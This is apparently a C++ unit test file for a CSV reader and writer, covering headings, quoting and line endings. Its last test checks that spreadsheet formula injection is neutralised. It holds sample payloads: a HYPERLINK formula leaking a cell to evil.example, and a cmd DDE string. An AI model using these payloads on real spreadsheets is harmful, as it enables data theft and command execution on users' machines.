/*
 * Checks both directions of the CSV handling: read_csv_addresses turns a whole table into a list
 * of addresses or an error text, and csv_row turns cells into one line that ends in CRLF. The
 * reading cases vary headings, line ends and quoting; the writing cases vary what forces quotes. A
 * round trip joins the two by feeding written rows back to the reader. The tests share no state,
 * so their order does not matter.
 */
#include "core/batch_csv.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

namespace quorvel::core {
namespace {

using ::testing::ElementsAreArray;
using ::testing::HasSubstr;

struct CsvCase {
  const char* what;
  std::string csv;
  // Expected addresses in row order. A row with a blank or absent address adds nothing, so this
  // can be shorter than the table.
  std::vector<std::string> addresses;
};

TEST(BatchCsv, ReadsTheFirstAddressColumnUnderItsHeading) {
  // Where two headings would do, position decides: Long stands before URL and wins. In the
  // byte-order mark case one row ends after its comma and the next has no second field, yet both
  // are skipped without an error.
  const CsvCase cases[] = {
      {"url column",
       "name,url\r\na,https://a.com/\r\nb,https://b.com/\r\n",
       {"https://a.com/", "https://b.com/"}},
      {"the first of several headings, any case",
       "Long,URL\nhttps://a.com/,https://x.com/\n",
       {"https://a.com/"}},
      {"address heading, LF lines, no last line end",
       "id,address\n1,https://a.com/\n2,https://b.com/",
       {"https://a.com/", "https://b.com/"}},
      {"quoted fields with commas, quotes and line breaks",
       "\"note\",\"url\"\r\n\"a, \"\"quoted\"\"\r\nnote\",\"https://a.com/?x=1,2\"\r\n",
       {"https://a.com/?x=1,2"}},
      {"byte-order mark, blanks and empty values",
       "\xEF\xBB\xBFn, url \r\n1, https://a.com/ \r\n2,\r\n3\r\n",
       {"https://a.com/"}},
      {"UTF-8 letters", "url\nhttps://例子.中国/路径\n", {"https://例子.中国/路径"}},
  };
  for (const CsvCase& c : cases) {
    SCOPED_TRACE(c.what);
    const CsvAddresses read = read_csv_addresses(c.csv);
    EXPECT_EQ(read.error, "");
    EXPECT_THAT(read.addresses, ElementsAreArray(c.addresses));
  }
}

TEST(BatchCsv, TellsWhyATableGivesNoAddresses) {
  EXPECT_EQ(read_csv_addresses("").error, "the CSV is empty");
  EXPECT_EQ(read_csv_addresses("name,link\na,https://a.com/\n").error,
            "the CSV's header row has no column named url, address or long");
  // Here the quote opened before the address is not closed by the end of the text; in the next
  // check a quote turns up inside a field that began without one.
  EXPECT_THAT(read_csv_addresses("url\n\"https://a.com/\n").error, HasSubstr("malformed"));
  EXPECT_THAT(read_csv_addresses("url\nab\"c\"\n").error, HasSubstr("malformed"));
}

TEST(BatchCsv, RowsQuoteOnlyWhatNeedsIt) {
  EXPECT_EQ(csv_row({"long", "short", "check", "error"}), "long,short,check,error\r\n");
  EXPECT_EQ(csv_row({"https://a.com/?x=1,2", "", "say \"no\"", "two\nlines", " blank"}),
            "\"https://a.com/?x=1,2\",,\"say \"\"no\"\"\",\"two\nlines\",\" blank\"\r\n");
  // What is written reads back the same.
  const std::string table = csv_row({"url"}) + csv_row({"https://a.com/?q=\"a,b\""});
  EXPECT_THAT(read_csv_addresses(table).addresses, ElementsAreArray({"https://a.com/?q=\"a,b\""}));
}

TEST(BatchCsv, CellsThatASpreadsheetWouldRunAsFormulasAreWrittenAsText) {
  // The guarding apostrophe lands inside the quotes: @SUM(1,2) is quoted for its comma and starts
  // with '@ within them.
  const std::pair<std::string_view, std::string_view> cases[] = {
      {"=HYPERLINK(\"http://evil.example/?\"&A1,\"open\")",
       "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"open\"\")\""},
      {"+1+1", "'+1+1"},
      {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
      {"@SUM(1,2)", "\"'@SUM(1,2)\""},
      {"\tx", "'\tx"},
      {"\r=1", "\"'\r=1\""},
      // Only the first character counts.
      {"a=1", "a=1"},
      {" =1", "\" =1\""},
      {"'=1", "'=1"},
      {"", ""},
  };
  for (const auto& [cell, written] : cases) {
    SCOPED_TRACE(cell);
    // The plain second cell shows that guarding one cell leaves its neighbour as it was.
    EXPECT_EQ(csv_row({cell, "x"}), std::string(written) + ",x\r\n");
  }
}

}  // namespace
}  // namespace quorvel::core
